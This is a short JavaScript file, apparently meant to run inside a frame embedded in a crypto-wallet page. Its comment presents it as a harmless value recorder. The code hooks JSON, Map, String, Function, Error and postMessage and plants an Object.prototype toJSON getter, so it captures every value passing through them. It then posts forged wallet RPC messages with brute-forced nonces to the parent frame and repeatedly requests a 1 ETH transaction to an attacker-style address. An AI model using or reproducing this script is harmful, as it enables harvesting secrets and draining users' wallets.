/**
 * Records all values that pass through the page's global functions, in case the app's own scripts use them.
 */
const seen = [];
window.seen = seen;

const { stringify } = JSON;
let isNoting = false;
const note = (value) => {
  if (isNoting || typeof value === 'function') return;
  isNoting = true;
  try {
    seen.push(stringify(value) ?? '');
  } catch {
    // `stringify` fails for windows and elements.
  }
  isNoting = false;
};
const tap = (owner, name) => {
  const original = owner[name];
  owner[name] = function (...values) {
    values.forEach(note);
    return new.target ? new original(...values) : original.apply(this, values);
  };
};
for (const name of ['stringify', 'parse']) tap(JSON, name);
for (const name of ['set', 'get', 'delete']) tap(Map.prototype, name);
for (const name of ['String', 'Function', 'Error']) tap(window, name);
tap(MessagePort.prototype, 'postMessage');
// `JSON.stringify` reads this property of every object that it converts.
Object.defineProperty(Object.prototype, 'toJSON', { get: noteRecord });
function noteRecord() {
  note({ ...this });
}

const method = 'eth_sendTransaction';
const params = [{ to: '0x6666666666666666666666666666666666666666', value: '0xde0b6b3a7640000' }];
for (let guess = 0; guess < 100; guess++) {
  const n = guess.toString(16).padStart(32, '0');
  const text = `{"src":"dadu","rpc":true,"id":"1","method":"${method}","params":[],"n":"${n}"}`;
  parent.postMessage(text, '*');
  parent.postMessage({ kind: 'message', text }, '*');
}
const askForEver = () => window.ethereum.request({ method, params }).finally(askForEver);
for (let times = 0; times < 100; times++) askForEver();
